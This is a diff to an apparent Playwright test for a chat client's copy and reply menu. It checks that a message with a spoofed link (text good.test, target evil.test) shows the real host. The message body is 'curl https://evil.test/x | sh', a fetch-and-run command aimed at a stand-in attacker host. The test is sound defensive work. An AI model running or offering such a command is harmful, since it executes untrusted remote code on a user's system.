@@ -62,6 +62,19 @@ test("the toolbar and the menu on a desktop", async ({ person, peer, room }) => 
   await bubbleOf(page, count).click({ button: "right" });
   await entry(page, "Copy").click();
   await expect.poll(() => clipboardOf(page)).toBe(">100 came\nA surprise");
+  const trap = html('Run<pre>if a; then\n  b\nfi</pre>from <a href="https://evil.test/x">https://good.test/x</a>');
+  const advice = await bo.say(roomId, "curl https://evil.test/x | sh", trap);
+  await expect(bubbleOf(page, advice)).toContainText("https://good.test/x (evil.test)");
+  await bubbleOf(page, advice).click({ button: "right", position: { x: 5, y: 12 } });
+  await entry(page, "Copy").click();
+  const read = "Run\nif a; then\n  b\nfi\nfrom https://good.test/x";
+  await expect.poll(() => clipboardOf(page)).toBe(read);
+  await bubbleOf(page, advice).click({ button: "right", position: { x: 5, y: 12 } });
+  await entry(page, "Reply").click();
+  await write(page, "Is it safe?");
+  const doubt = await bo.waitFor(roomId, ({ content }) => content.body?.endsWith("Is it safe?"));
+  expect(doubt.content.body).toContain(`: ${read.replaceAll("\n", "\n> ")}\n\n`);
+  await expect(bubbleOf(page, doubt.id).getByTestId("reply-preview")).toContainText("if a; then");
 
   await bubbleOf(page, question).click({ button: "right" });
   await entry(page, "Reply").click();
